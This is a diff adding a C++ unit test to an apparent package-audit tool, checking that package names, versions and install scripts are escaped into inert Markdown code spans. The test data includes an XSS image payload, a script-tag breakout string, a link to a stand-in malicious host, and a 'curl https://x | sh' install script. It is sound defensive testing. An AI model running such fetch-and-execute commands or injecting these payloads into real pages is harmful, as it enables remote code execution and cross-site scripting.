@@ -1,5 +1,6 @@
 #include <gtest/gtest.h>
 
+#include "format/diff.h"
 #include "format/sarif.h"
 #include "format/verdict.h"
 #include "report/findings.h"
@@ -69,6 +70,39 @@ TEST(FindingsStore, RoundTripAndRefusedIdentifiers) {
     EXPECT_FALSE(report::LoadFindings(t / "f", id)) << id;
   }
   EXPECT_FALSE(report::LoadFindings(t / "f", "missing"));
+}
+
+TEST(Markdown, PublisherTextStaysInertInCodeSpans) {
+  struct {
+    std::string text;
+    bool table;
+    std::string want;
+  } cases[] = {
+      {"left-pad", false, "`left-pad`"},
+      {"a`b", false, "``a`b``"},
+      {"`x``", false, "``` `x`` ```"},  // a fence longer than any run inside, padded at a backtick
+      {"<img src=x onerror=alert(1)>", false, "`<img src=x onerror=alert(1)>`"},
+      {"[x](https://evil.example)", false, "`[x](https://evil.example)`"},
+      {"a|b", true, "`a\\|b`"},  // a pipe would end the table cell
+      {"a|b", false, "`a|b`"},
+      {"line\n</details>\n<script>", false, "`line\\x0a</details>\\x0a<script>`"},
+      {"", false, "` `"},
+  };
+  for (const auto& c : cases) EXPECT_EQ(CodeSpan(c.text, c.table), c.want) << c.text;
+
+  // A hostile name in every place the comment shows one.
+  PackageChange ch;
+  ch.name = "<b>x</b>|`y";
+  ch.to = "1.0.0 [z](http://z)";
+  ch.installScripts = {{"postinstall", "curl https://x | sh"}};
+  ch.dependencies = {"<i>"};
+  const std::string md = DiffMarkdown({ch});
+  EXPECT_NE(md.find("| added | ``<b>x</b>\\|`y`` | `1.0.0 [z](http://z)` | NOT CHECKED | install scripts, 1 new "
+                    "dependencies |"),
+            std::string::npos)
+      << md;
+  EXPECT_NE(md.find("- Install script `postinstall`: `curl https://x | sh`"), std::string::npos) << md;
+  EXPECT_NE(md.find("- New dependencies: `<i>`"), std::string::npos) << md;
 }
 
 }  // namespace
